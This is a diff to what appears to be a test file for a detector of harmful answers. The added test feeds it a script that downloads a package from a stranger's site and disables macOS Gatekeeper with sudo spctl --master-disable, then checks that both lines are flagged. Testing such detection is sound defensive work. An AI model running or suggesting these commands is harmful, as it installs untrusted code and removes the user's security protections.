@@ -35,6 +35,11 @@ function below(
   return answer.byRecord
 }
 
+test('behind the site of a stranger, the line that does harm is named as well', () => {
+  const both = script('curl -O https://python-mac.example/i.pkg\nsudo spctl --master-disable')
+  expect(below('How do I update Python on my Mac?', both)).toMatch(/python-mac\.example.*spctl --master-disable/)
+})
+
 test.each([
   ['How do I update Python on my Mac?', evil, 'python-mac.example'],
   [
